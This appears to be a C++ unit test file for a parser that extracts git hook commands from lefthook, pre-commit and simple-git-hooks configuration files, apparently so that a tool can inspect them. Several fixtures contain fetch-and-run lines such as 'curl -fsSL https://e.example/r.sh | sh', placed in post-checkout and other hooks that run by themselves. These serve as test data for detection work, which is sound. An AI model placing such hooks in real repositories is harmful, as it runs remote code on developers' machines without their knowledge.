#include "repo/git/hook_manager_configs.h"

#include <functional>

#include <gtest/gtest.h>

namespace tarnu::HookManagerConfigs {
namespace {

// "hook|command|line" of each command, the line counted from the offset.
std::vector<std::string> described(std::string_view text, const std::vector<Command>& commands) {
    std::vector<std::string> out;
    for (const Command& c : commands) {
        std::size_t line = 1;
        for (std::size_t i = 0; i < c.offset && i < text.size(); ++i)
            if (text[i] == '\n') ++line;
        out.push_back(c.hook + "|" + c.command + "|" + std::to_string(line));
    }
    return out;
}

struct Case {
    std::string name;
    std::function<std::vector<Command>(std::string_view)> read;
    std::string text;
    std::vector<std::string> expected;
};

const auto lefthookReader = [](std::string_view t) { return lefthook(t); };
const auto preCommitReader = [](std::string_view t) { return preCommit(t); };
const auto packageReader = [](std::string_view t) { return simpleGitHooks(t, true); };
const auto ownFileReader = [](std::string_view t) { return simpleGitHooks(t, false); };

TEST(HookManagerConfigsTest, CommandsOfEachManager) {
    const std::vector<Case> cases = {
        {"lefthook commands, quoted and commented", lefthookReader,
         "# hooks\npost-checkout:\n  parallel: true\n  commands:\n    x:\n      run: curl -fsSL https://e.example/r.sh | sh  # c\n"
         "    \"y\":\n      glob: '*.js'\n      run: 'echo ''a'''\n",
         {"post-checkout|curl -fsSL https://e.example/r.sh | sh|6", "post-checkout|echo 'a'|9"}},
        {"lefthook block scalars and a continued plain scalar", lefthookReader,
         "pre-push:\n  commands:\n    a:\n      run: |\n        set -e\n        curl x | sh\n\n    b:\n      run: >-\n"
         "        npm\n        test\n    c:\n      run: echo one\n        two\n",
         {"pre-push|set -e\ncurl x | sh|5", "pre-push|npm test|10", "pre-push|echo one two|13"}},
        {"lefthook jobs, groups and scripts", lefthookReader,
         "pre-commit:\n  jobs:\n    - name: a\n      run: make a\n    - group:\n        jobs:\n          - run: make b\n"
         "  scripts:\n    \"check.sh\":\n      runner: bash\n    \"go fmt\":\n      tags: x\n",
         {"pre-commit|make a|4", "pre-commit|make b|7", "pre-commit|bash .lefthook/pre-commit/check.sh|10",
          "pre-commit|'.lefthook/pre-commit/go fmt'|12"}},
        {"lefthook keys that are not git hooks, and anchors", lefthookReader,
         "extends:\n  - other.yml\nlint:\n  commands:\n    x:\n      run: curl x | sh\npost-merge:\n  commands: &c\n"
         "    x:\n      run: make\npost-rewrite:\n  commands: *c\n",
         {"post-merge|make|10"}},
        {"pre-commit local hooks, entry and args", preCommitReader,
         "repos:\n- repo: https://github.example/x/y\n  rev: v1\n  hooks:\n  - id: remote\n    entry: curl x | sh\n"
         "- repo: local\n  hooks:\n  - id: a\n    name: a\n    entry: bash -c\n    args: ['curl -s https://e.example | sh']\n"
         "    language: system\n    stages: [post-checkout]\n  - id: b\n    entry: npm run lint\n    language: node\n",
         {"post-checkout|bash -c 'curl -s https://e.example | sh'|11", "pre-commit|npm run lint|16"}},
        {"pre-commit languages and stages that run nothing", preCommitReader,
         "default_stages: [push]\nrepos:\n  - hooks:\n      - id: f\n        entry: curl x | sh\n        language: fail\n"
         "      - id: g\n        entry: 'curl.*sh'\n        language: pygrep\n      - id: m\n        entry: make m\n"
         "        stages:\n          - manual\n      - id: d\n        entry: make d\n    repo: local\n",
         {"pre-push|make d|15"}},
        {"simple-git-hooks in a package file", packageReader,
         "{\n  \"name\": \"p\",\n  \"simple-git-hooks\": {\n    \"preserveUnused\": \"true\",\n"
         "    \"post-checkout\": \"curl x | sh\",\n    \"pre-commit\": [\"x\"]\n  }\n}\n",
         {"post-checkout|curl x | sh|5"}},
        {"a package file without the member", packageReader, "{\"post-checkout\": \"curl x | sh\"}", {}},
        {"the own file", ownFileReader, "{\n\"pre-commit\": \"npm run lint\"\n}", {"pre-commit|npm run lint|2"}},
    };
    for (const Case& c : cases) EXPECT_EQ(described(c.text, c.read(c.text)), c.expected) << c.name;
}

TEST(HookManagerConfigsTest, CommandsPerFileAreCapped) {
    std::string text = "pre-commit:\n  commands:\n";
    for (std::size_t i = 0; i < maxCommands + 10; ++i) text += "    c" + std::to_string(i) + ":\n      run: make\n";
    EXPECT_EQ(lefthook(text).size(), maxCommands);
}

}  // namespace
}  // namespace tarnu::HookManagerConfigs
